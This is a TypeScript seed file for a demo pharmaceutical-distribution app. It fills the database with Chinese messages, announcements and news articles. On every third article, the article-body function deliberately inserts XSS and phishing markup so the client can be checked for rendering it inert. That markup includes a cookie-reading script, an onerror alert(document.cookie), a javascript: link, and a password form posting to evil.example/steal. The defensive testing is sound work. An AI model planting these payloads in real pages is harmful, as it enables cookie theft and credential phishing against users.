// Demo reading matter: messages for every account, the operator's
// announcements, and news articles of the three kinds. A few articles carry
// markup a careless editor (or an attacker) might paste in; the client must
// show them inert.
import type { DB } from '../db/database'
import { DAY, HOUR } from '../shared/clock'
import { everyAccount } from '../accounts/repository'
import { insertAnnouncement, insertMessage, insertNews } from './repository'

const MESSAGE_TITLES = [
  '您的订单已发货，请注意查收',
  '您的订单已签收，感谢您的惠顾',
  '您有一张优惠券即将到期',
  '您关注的商品已到货',
  '退货申请已审核通过',
  '您的发票已开具，可在电子发票中查看',
  '积分到账通知',
  '业务员已为您代下订单，请及时付款',
]

const ANNOUNCEMENT_TITLES = [
  '春节期间物流安排的通知',
  '关于调整部分商品配送时间的公告',
  '平台系统升级维护公告',
  '关于规范处方药销售的通知',
  '新版APP上线公告',
  '关于开展夏季促销活动的公告',
  '关于近效期商品退货规则的说明',
]

const NEWS: Record<1 | 2 | 4, string[]> = {
  2: [
    '医药流通行业年度发展报告发布',
    '基层医疗机构药品配备持续完善',
    '中药饮片集采范围进一步扩大',
    '药品追溯码全面应用提速',
    '连锁药店数字化转型观察',
    '冷链物流助力疫苗安全配送',
    '零售药店医保统筹政策解读',
    '创新药准入速度加快',
    '县域医共体药品统一采购进展',
    '药品网络销售监管新动向',
    '处方外流带动零售终端增长',
    '医药电商平台服务能力提升',
  ],
  4: [
    '关于开展药品质量安全自查的通知',
    '关于做好汛期药品储备工作的通知',
    '关于调整对账周期的通知',
    '关于启用新版随货同行单的通知',
    '关于做好国家集采品种供应的通知',
    '关于规范首营资料提交的通知',
    '关于年度客户资质审核的通知',
    '关于节假日订单处理安排的通知',
  ],
  1: Array.from(
    { length: 25 },
    (_, i) =>
      ['药品管理法实施条例（修订）要点', '药品经营质量管理规范解读', '药品网络销售监督管理办法', '医疗器械经营监督管理办法', '处方药与非处方药分类管理办法'][
        i % 5
      ] + `（第${i + 1}期）`,
  ),
}

/** The article body: plain paragraphs, a picture on every other article, and on some the hostile extras. */
function articleBody(kind: number, title: string, n: number): string {
  const parts = [
    `<p>本期${kind === 1 ? '法规' : kind === 4 ? '通知' : '资讯'}由蓝鹊医药编辑部整理，供会员客户参考。<strong>请各客户认真阅读</strong>，结合自身经营情况做好准备。</p>`,
  ]
  if (n % 2 === 0) parts.push(`<p><img src="/images/news/${kind}-${n}.svg" alt="${title}" width="400" height="240"></p>`)
  parts.push(
    '<ul><li>严格执行药品进货查验制度</li><li>做好温湿度监测与记录</li><li>按规定保存购销凭证</li></ul>',
    '<p>相关商品可在<a href="views/product/productList.html?searchWhere=%25E6%2584%259F%25E5%2586%2592">商品列表</a>中查看，政策原文见<a href="https://www.nmpa.gov.cn/">国家药监局网站</a>。</p>',
  )
  if (n % 3 === 0) {
    parts.push(
      '<script>document.cookie="stolen="+document.cookie</script>',
      '<style>body{display:none}</style>',
      '<p onclick="alert(1)" style="position:fixed;top:0">点击领取奖励</p>',
      `<img src="/images/news/${kind}-${n + 1}.svg" onerror="alert(document.cookie)" width="400" height="240">`,
      '<a href="javascript:alert(1)">查看详情</a>',
      '<iframe src="https://evil.example/"></iframe>',
      '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>',
    )
  }
  return parts.join('\n')
}

export function seedMessages(db: DB): void {
  const now = Date.now()
  for (const u of everyAccount(db)) {
    // the demo buyer has more than one page of messages, the newest unread
    const count = u.login_name === 'demo' ? 25 : 3
    for (let i = count - 1; i >= 0; i--) {
      const title = MESSAGE_TITLES[(i + u.id) % MESSAGE_TITLES.length]
      const at = now - i * 9 * HOUR - HOUR
      insertMessage(db, u.id, title, `${title}。详情请在APP中查看。`, at, i >= 4 ? at + HOUR : null)
    }
  }
  ANNOUNCEMENT_TITLES.forEach((t, i) => insertAnnouncement(db, t, `<p>${t}。请各位客户知悉。</p>`, now - (i + 1) * 2 * DAY))
  for (const kind of [2, 4, 1] as const) {
    NEWS[kind].forEach((t, i) => insertNews(db, kind, t, articleBody(kind, t, i), now - (i + 1) * DAY - kind * HOUR))
  }
}
